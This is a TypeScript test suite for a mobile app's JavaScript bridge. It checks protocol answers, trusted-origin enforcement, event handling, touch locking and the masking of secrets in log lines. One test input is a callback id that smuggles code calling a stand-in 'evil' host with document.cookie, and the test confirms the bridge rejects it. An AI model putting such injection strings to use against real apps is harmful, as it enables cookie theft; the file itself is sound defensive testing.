/*
 * Runs a real JsBridge with the real protocol table against a recording web view controller, a
 * real navigator and stubbed services. A request text goes in through bridge.handle or an event
 * through callEvent, and the outcome is read from the controller's recorded answers, the page's
 * state or the captured log calls. The module-level variables are rebuilt before each test, and
 * the helpers read them when called, so a test can swap the user or the bridge halfway through.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { logI, logW } from '@/core/log/logs';
import { NowUser } from '@/data/entity/nowUser';
import { OssEntity } from '@/data/entity/ossEntity';
import { AppNavigator, uncheckedNavigator, type AppRoute } from '@/ui/navigator/appNavigator';
import type { SessionModel } from '@/ui/shell/shellModels';
import { ProtocolFactory, type BaseProtocol, type H5PageHost } from './baseProtocol';
import { JsResponse } from './bridgeMessages';
import { JsBridge } from './jsBridge';
import { buildProtocols, type ProtocolServices } from './protocols';
import type { WebControllerInterface } from './webController';

// Vitest hoists this above the imports, so the bridge and the protocols get the same spies that
// logged() reads below.
vi.mock('@/core/log/logs', () => ({ logE: vi.fn(), logW: vi.fn(), logI: vi.fn(), logD: vi.fn() }));

/**
 * The origin makeBridge declares as trusted. The bridge compares it by exact string equality, so
 * scheme and host must both match.
 */
const H5 = 'https://h5.school.test';
const FOREIGN = 'https://evil.example';
const TOKEN = 'tok-secret-42';
const SIGNED_URL = 'https://oss.test/o/a.jpg?X-Amz-Signature=abc&Expires=9';

/**
 * One callJs call: the exact JSON text handed over and the same text parsed, with the function and
 * origin it was meant for.
 */
interface Answer {
  callbackId: string;
  origin: string;
  answer: { code: number; msg: string | null; data: unknown };
  text: string;
}

class FakeController implements WebControllerInterface {
  readonly answers: Answer[] = [];
  /**
   * Records the order of touch changes. The bridge calls these only when its lock count goes from
   * 0 to 1 or back to 0, so overlapping locks leave a single "off" and "on" pair.
   */
  readonly touch: string[] = [];
  reload = vi.fn();
  goBack = vi.fn();
  canGoBack = vi.fn(() => Promise.resolve(false));
  /**
   * Parsing at once makes an answer that is not JSON fail the test that caused it.
   */
  callJs(callbackId: string, text: string, origin: string): void {
    this.answers.push({ callbackId, origin, text, answer: JSON.parse(text) as Answer['answer'] });
  }
  onTouchDisable(): void {
    this.touch.push('off');
  }
  onTouchEnable(): void {
    this.touch.push('on');
  }
}

/** A page on a real navigator: "base" below it, the H5 page above. */
class FakePage implements H5PageHost {
  readonly navigator = new AppNavigator();
  appBar = true;
  darkIcon = true;
  loading = true;
  readonly route: AppRoute;
  constructor() {
    // Neither push is awaited, because its promise settles only when that route is popped. The
    // route changes at once, so the line after the second push already reads the H5 route.
    void this.navigator.pushNamed('nexilo://f/home');
    void uncheckedNavigator(this.navigator).pushNamed('nexilo://f/h5');
    this.route = this.navigator.currentRoute!;
  }
  setAppBar(v: boolean) {
    this.appBar = v;
  }
  setStatus(v: boolean) {
    this.darkIcon = v;
  }
  setLoading(v: boolean) {
    this.loading = v;
  }
  isOnTop() {
    return this.navigator.currentRoute === this.route;
  }
  /**
   * Pops only while the H5 route is the top one. Without that condition a covered page would pop
   * whatever lies above it.
   */
  quit(result: unknown) {
    return this.isOnTop() && this.navigator.pop(result);
  }
}

/**
 * A promise settled from outside, to hold a protocol open at a chosen point. The executor runs
 * synchronously, so resolve is assigned before the function returns.
 */
function deferred<T>() {
  let resolve!: (v: T) => void;
  const promise = new Promise<T>((r) => (resolve = r));
  return { promise, resolve };
}

let controller: FakeController;
let page: FakePage;
let bridge: JsBridge;
let user: NowUser | undefined;
let logout: ReturnType<typeof vi.fn>;
let services: ProtocolServices;

/**
 * The last argument stands in for the default currentH5Origin, so the trusted origin does not
 * depend on the environment. Extra protocols are added after the built-in ones.
 */
function makeBridge(extra: BaseProtocol[] = []): JsBridge {
  return new JsBridge(
    page,
    controller,
    new ProtocolFactory([...buildProtocols(services), ...extra]),
    () => H5,
  );
}

beforeEach(() => {
  controller = new FakeController();
  page = new FakePage();
  user = new NowUser({ account: '13867125093', token: TOKEN, memberId: '880001', memType: 1 });
  logout = vi.fn(() => Promise.resolve());
  services = {
    // Builds the session on every call, so a test that assigns user later changes what the next
    // request sees.
    session: () => ({ nowUser: user, logout }) as unknown as SessionModel,
    selectPic: vi.fn(() => Promise.resolve(undefined)),
    showPreview: vi.fn(() => Promise.resolve(undefined)),
    appVersion: () => Promise.resolve('1.2.3'),
    metrics: () => ({
      padding: { left: 0, right: 0, top: 24, bottom: 34 },
      devicePixelRatio: 3,
      textScaleFactor: 1,
      size: { width: 390, height: 844 },
    }),
    routeNames: new Set(['nexilo://f/about_us', 'nexilo://f/login', 'nexilo://f/home']),
  };
  // Must come last: makeBridge reads the page, controller and services assigned above.
  bridge = makeBridge();
});

// The log spies belong to the module and outlive a test. Without this, logged() would also return
// lines from earlier tests.
afterEach(() => {
  vi.clearAllMocks();
});

/**
 * The parameters are encoded twice, because the bridge expects data to be a JSON text inside the
 * JSON request: { showAppBar: false } travels as "{\"showAppBar\":false}". With no data,
 * JSON.stringify leaves the key out altogether.
 */
const request = (method: unknown, data?: unknown, callbackId: unknown = 'cb') =>
  JSON.stringify({ method, data: data === undefined ? undefined : JSON.stringify(data), callbackId });

/**
 * Returns the last answer added by this request, or undefined when it got none. Awaiting handle is
 * enough, since the bridge calls the controller before that promise settles.
 */
async function ask(method: string, data?: unknown, origin = H5): Promise<Answer | undefined> {
  const before = controller.answers.length;
  await bridge.handle(request(method, data), origin);
  return controller.answers.slice(before).at(-1);
}

/**
 * Joins all info lines and then all warnings, so the text shows what was logged but not in which
 * order.
 */
const logged = () =>
  [...vi.mocked(logI).mock.calls, ...vi.mocked(logW).mock.calls].map((c) => c[0]).join('\n');

describe('protocol answers', () => {
  // The columns are title, method, parameters, code, message and data. The -5 rows are errors
  // caught in the bridge's run: an array such as [1, 2] is valid JSON and only fails the later
  // object check. "Resumed" is refused because event names are matched with their case.
  it.each<[string, string, unknown, number, string | null, unknown]>([
    [
      'the signed-in user',
      'getUser',
      undefined,
      0,
      null,
      { account: '13867125093', token: TOKEN, memberId: '880001', memType: 1 },
    ],
    ['registerEvent without parameters', 'registerEvent', undefined, -1, '参数错误', null],
    ['registerEvent without a name', 'registerEvent', { eventName: '' }, -1, '参数错误', null],
    [
      'an event name in another case',
      'registerEvent',
      { eventName: 'Resumed' },
      -2,
      '不支持事件：Resumed',
      null,
    ],
    [
      'unRegisterEvent of an event never registered',
      'unRegisterEvent',
      { eventName: 'backPress' },
      -2,
      '未注册过该事件：backPress',
      null,
    ],
    ['setAppBar without "showAppBar"', 'setAppBar', {}, -1, '参数错误', null],
    ['setAppBar with a text', 'setAppBar', { showAppBar: 'no' }, -5, '"showAppBar" is not a boolean', null],
    ['setStatusBr without parameters', 'setStatusBr', undefined, -1, '参数错误', null],
    ['goPage without a name', 'goPage', { pageName: '' }, -1, '参数错误', null],
    [
      'goPage of a name the route table lacks',
      'goPage',
      { pageName: 'https://evil.example' },
      -2,
      '业务操作失败',
      null,
    ],
    ['an unknown method', 'noSuchProtocol', undefined, -3, '不支持该协议', null],
    [
      'parameters that are a JSON array',
      'setAppBar',
      [1, 2],
      -5,
      'the parameters are not a JSON object',
      null,
    ],
    ['getReady', 'getReady', undefined, 0, null, null],
    ['a cancelled picture selection', 'selectPic', undefined, -4, '操作取消', null],
  ])('%s', async (_, method, data, code, msg, answerData) => {
    const answer = await ask(method, data);
    expect(answer?.answer).toEqual({ code, msg, data: answerData });
    // toEqual ignores key order, so the order of the three keys is checked separately.
    expect(Object.keys(answer!.answer)).toEqual(['code', 'msg', 'data']);
    expect(answer?.callbackId).toBe('cb');
  });

  it('getUser answers null when nobody is signed in, and to another origin', async () => {
    user = undefined;
    expect((await ask('getUser'))?.answer).toEqual({ code: 0, msg: null, data: null });
    user = new NowUser({ account: 'a', token: TOKEN });
    // Relies on getUser being the first entry of the protocol table.
    const [getUser] = buildProtocols(services);
    const context = { page, isTrusted: () => false, registerEvent: () => true, unRegisterEvent: () => true };
    // Calls the protocol directly, because bridge.handle turns a foreign origin away before any
    // protocol runs. A user is signed in here, so the null can only come from the protocol's own
    // origin check.
    expect((await getUser!.execute(context, undefined, 'cb', FOREIGN))?.toJson()).toEqual({
      code: 0,
      msg: null,
      data: null,
    });
  });

  it.each(['goPage', 'selectPic', 'goLogin'])(
    '%s refuses a document that is not of the H5 origin',
    async (name) => {
      const protocol = buildProtocols(services).find((p) => p.protocolName === name)!;
      const context = {
        page,
        isTrusted: () => false,
        registerEvent: () => true,
        unRegisterEvent: () => true,
      };
      // The page name is one the route table holds, so the refusal comes from the origin and not
      // from a parameter check.
      const answer = await protocol.execute(context, { pageName: 'nexilo://f/about_us' }, 'cb', FOREIGN);
      expect(answer?.toJson()).toEqual({ code: -2, msg: '业务操作失败', data: null });
      // Two routes are the home page and the H5 page, so nothing was pushed or replaced.
      expect(page.navigator.routes.value).toHaveLength(2);
      expect(logout).not.toHaveBeenCalled();
      expect(services.selectPic).not.toHaveBeenCalled();
    },
  );

  // FakePage starts with all three flags true, so each false shows that its request reached the
  // page.
  it('setAppBar and setStatusBr change the page; getReady hides its loading layer', async () => {
    await ask('setAppBar', { showAppBar: false });
    await ask('setStatusBr', { darkIcon: false });
    await ask('getReady');
    expect([page.appBar, page.darkIcon, page.loading]).toEqual([false, false, false]);
  });

  it('deviceInfo gives version and screen metrics in order', async () => {
    const answer = (await ask('deviceInfo'))!.answer;
    expect(answer.code).toBe(0);
    expect(Object.keys(answer.data as object)).toEqual([
      'version',
      'padding',
      'devicePixelRatio',
      'textScaleFactor',
      'size',
    ]);
    expect(answer.data).toMatchObject({
      version: '1.2.3',
      padding: { top: 24, bottom: 34 },
      size: { width: 390 },
    });
  });

  it('goPage with needResult answers when the page is popped, with its value; without, at once', async () => {
    // Not awaited yet: with needResult the request stays open until the opened page is popped, so
    // waiting here would never end.
    const handled = bridge.handle(
      request('goPage', { pageName: 'nexilo://f/about_us', needResult: true }),
      H5,
    );
    await Promise.resolve();
    expect(page.navigator.currentRouteName).toBe('nexilo://f/about_us');
    expect(controller.answers).toEqual([]);
    // The popped value settles the push and becomes the data of the answer.
    page.navigator.pop({ picked: 7 });
    await handled;
    expect(controller.answers.at(-1)?.answer).toEqual({ code: 0, msg: null, data: { picked: 7 } });

    expect((await ask('goPage', { pageName: 'nexilo://f/about_us' }))?.answer).toEqual({
      code: 0,
      msg: null,
      data: null,
    });
    // The opened page is still showing, so the answer came without waiting for it to close.
    expect(page.navigator.currentRouteName).toBe('nexilo://f/about_us');
  });

  it('quitWeb pops the page with its parameters while it is on top, and refuses when covered', async () => {
    // Covers the H5 page with a third route, so quitWeb has to fail with -2 and leave all three in
    // place.
    void uncheckedNavigator(page.navigator).pushNamed('nexilo://f/pic_preview');
    expect((await ask('quitWeb', { isChange: true }))?.answer.code).toBe(-2);
    expect(page.navigator.routes.value).toHaveLength(3);

    page.navigator.pop();
    // Takes the promise of the route's result before quitting. The parameters of quitWeb arrive
    // through it, as the value the page was popped with.
    const result = page.route.result;
    expect((await ask('quitWeb', { isChange: true }))?.answer).toEqual({ code: 0, msg: null, data: null });
    expect(await result).toEqual({ isChange: true });
    expect(page.navigator.currentRouteName).toBe('nexilo://f/home');
  });

  it('goLogin signs out without waiting and leaves only the login page; needLogout false keeps the user', async () => {
    expect((await ask('goLogin'))?.answer.code).toBe(0);
    expect(logout).toHaveBeenCalledTimes(1);
    expect(page.navigator.routes.value.map((r) => r.name)).toEqual(['nexilo://f/login']);
    // Kept for the identity comparison below: a second navigation would put a different route
    // object here, even under the same name.
    const login = page.navigator.currentRoute;

    // Already on the login page alone (as the not-logged-in handling leaves it): no second navigation.
    await ask('goLogin', { needLogout: false });
    expect(logout).toHaveBeenCalledTimes(1);
    expect(page.navigator.currentRoute).toBe(login);
  });

  it('selectPic previews a given picture, picks one otherwise, and hands back the stored record', async () => {
    const stored = new OssEntity({
      url: SIGNED_URL,
      ossKey: 'homework/a.jpg',
      httpMethod: 'GET',
      expiringDate: 1,
    });
    // Replaces the default stub, whose undefined stands for a cancelled selection.
    vi.mocked(services.selectPic).mockResolvedValue(stored);
    const answer = await ask('selectPic', { showReTake: true });
    expect(answer?.answer).toEqual({ code: 0, msg: null, data: stored.toJson() });
    expect(services.showPreview).not.toHaveBeenCalled();

    await ask('selectPic', { imgUrl: 'https://h5.school.test/a.png', showReTake: true });
    expect(services.showPreview).toHaveBeenCalledWith(page.navigator, 'https://h5.school.test/a.png', true);
    // Without showReTake the preview gets false, not undefined.
    await ask('selectPic', { imgUrl: 'https://h5.school.test/a.png' });
    expect(services.showPreview).toHaveBeenLastCalledWith(
      page.navigator,
      'https://h5.school.test/a.png',
      false,
    );
  });
});

describe('requests the bridge cannot read', () => {
  // The rows fail at different stages: parsing the request, the identifier check on the callback
  // id, or parsing data once the protocol is found. None of them gets an answer, because the
  // request as a whole could not be relied on.
  it.each([
    ['not JSON', 'not json {'],
    ['not an object', '[1]'],
    ['a method that is no text', request(3)],
    [
      'data that is an object, not a text',
      JSON.stringify({ method: 'getUser', data: { a: 1 }, callbackId: 'cb' }),
    ],
    ['data that is not JSON text', JSON.stringify({ method: 'setAppBar', data: '{oops', callbackId: 'cb' })],
    ['no callback id', JSON.stringify({ method: 'getUser' })],
    ['a callback id that is code', request('getUser', undefined, "x);fetch('//evil?'+document.cookie);(")],
    ['a callback id with a call', request('getUser', undefined, 'a.b()')],
  ])('%s gets no answer and is logged, never thrown', async (_, text) => {
    await expect(bridge.handle(text, H5)).resolves.toBeUndefined();
    expect(controller.answers).toEqual([]);
    expect(vi.mocked(logW)).toHaveBeenCalled();
  });

  // Dotted paths of identifiers pass, while the table above shows that parentheses do not.
  it.each(['cb', '$cb_1', 'app.bridge.cb2', '__h5Bridge.cb12'])(
    'answers the plain identifier %s',
    async (id) => {
      await bridge.handle(request('getReady', undefined, id), H5);
      expect(controller.answers.map((a) => a.callbackId)).toEqual([id]);
    },
  );
});

describe('origins', () => {
  it('answers nothing to a foreign origin, and logs the refusal without the message', async () => {
    await bridge.handle(request('getUser', { marker: 'BODY-MARKER' }), FOREIGN);
    // Browsers give the text "null" as the origin of a document with an opaque origin, such as a
    // sandboxed frame. It is a string like any other here and does not equal the H5 origin.
    await bridge.handle(request('goLogin'), 'null');
    expect(controller.answers).toEqual([]);
    expect(logout).not.toHaveBeenCalled();
    expect(page.navigator.routes.value).toHaveLength(2);
    expect(logged()).toContain(FOREIGN);
    // The origin check returns before the line that logs the request, so the body never reaches
    // the log.
    expect(logged()).not.toContain('BODY-MARKER');
  });

  it('hands every answer to the origin that asked', async () => {
    await ask('getReady');
    expect(controller.answers[0]?.origin).toBe(H5);
  });
});

describe('page events', () => {
  it('a registration is not answered; each event reaches the latest registration, until it is removed', async () => {
    await bridge.handle(request('registerEvent', { eventName: 'resumed' }, 'first'), H5);
    await bridge.handle(request('registerEvent', { eventName: 'resumed' }, 'second'), H5);
    expect(controller.answers).toEqual([]);
    // Only "resumed" is registered, so "paused" between the two calls sends nothing. "second"
    // replaced "first", hence two answers, both to "second".
    bridge.callEvent('resumed');
    bridge.callEvent('paused');
    bridge.callEvent('resumed');
    expect(controller.answers.map((a) => [a.callbackId, a.origin, a.answer])).toEqual([
      ['second', H5, { code: 0, msg: null, data: 'resumed' }],
      ['second', H5, { code: 0, msg: null, data: 'resumed' }],
    ]);
    expect((await ask('unRegisterEvent', { eventName: 'resumed' }))?.answer.code).toBe(0);
    bridge.callEvent('resumed');
    // Two events plus the answer to unRegisterEvent make three; the last "resumed" adds none.
    expect(controller.answers).toHaveLength(3);
  });

  it('knows whether back goes to the web page', async () => {
    expect(bridge.needPostBackEvent()).toBe(false);
    await bridge.handle(request('registerEvent', { eventName: 'backPress' }, 'onBack'), H5);
    expect(bridge.needPostBackEvent()).toBe(true);
  });
});

describe('touch lock', () => {
  it('stays until the last of two overlapping picture selections has finished, also after a failure', async () => {
    const first = deferred<OssEntity | undefined>();
    const second = deferred<OssEntity | undefined>();
    // The stub runs in the order of the handle calls, so request a waits on the first promise and
    // b on the second.
    vi.mocked(services.selectPic).mockReturnValueOnce(first.promise).mockReturnValueOnce(second.promise);
    const a = bridge.handle(request('selectPic'), H5);
    const b = bridge.handle(request('selectPic'), H5);
    await Promise.resolve();
    first.resolve(undefined);
    await a;
    // The count went 1, 2 and back to 1, so touch is still off and no second "off" was sent.
    expect(controller.touch).toEqual(['off']);
    second.resolve(undefined);
    await b;
    expect(controller.touch).toEqual(['off', 'on']);

    // The rejection passes through the bridge's finally block, so the lock is released and the
    // error text becomes the answer's message.
    vi.mocked(services.selectPic).mockRejectedValueOnce(new Error('permission refused'));
    expect((await ask('selectPic'))?.answer).toEqual({ code: -5, msg: 'permission refused', data: null });
    expect(controller.touch).toEqual(['off', 'on', 'off', 'on']);
  });
});

describe('log lines', () => {
  it('never carry the token or a signed address, in the request line or the answer line', async () => {
    // Puts the token both in a field of its own and inside the query of an address, two places
    // where the log line has to mask it.
    await ask('getUser', { token: TOKEN, back: `https://h5.school.test/r?token=${TOKEN}` });
    vi.mocked(services.selectPic).mockResolvedValue(new OssEntity({ url: SIGNED_URL, ossKey: 'k' }));
    await ask('selectPic');
    // Masking applies to the log only: the page still receives the real token.
    expect(controller.answers[0]?.answer.data).toMatchObject({ token: TOKEN });
    const lines = logged();
    // Both lines must exist, otherwise the checks below would pass on an empty log.
    expect(lines).toContain('h5 请求开始，参数： ');
    expect(lines).toContain('h5 请求结束，返回：');
    expect(lines).not.toContain(TOKEN);
    expect(lines).not.toContain('X-Amz-Signature=abc');
    // The whole query of a signed address, not only its known secret keys.
    expect(lines).not.toContain('Expires=9');
    expect(lines).toContain('https://oss.test/o/a.jpg?');
  });

  it('an answer that cannot be written as JSON becomes code -5 "结果JSON错误"', async () => {
    const odd: BaseProtocol = {
      protocolName: 'odd',
      lockTouch: false,
      // JSON.stringify throws on a BigInt, so the protocol succeeds and the failure appears only
      // when the answer is encoded.
      execute: () => Promise.resolve(JsResponse.success({ big: 1n })),
    };
    // ask reads the module-level bridge, so assigning it here sends the request to the table with
    // the extra protocol.
    bridge = makeBridge([odd]);
    expect((await ask('odd'))?.answer).toEqual({ code: -5, msg: '结果JSON错误', data: null });
  });
});
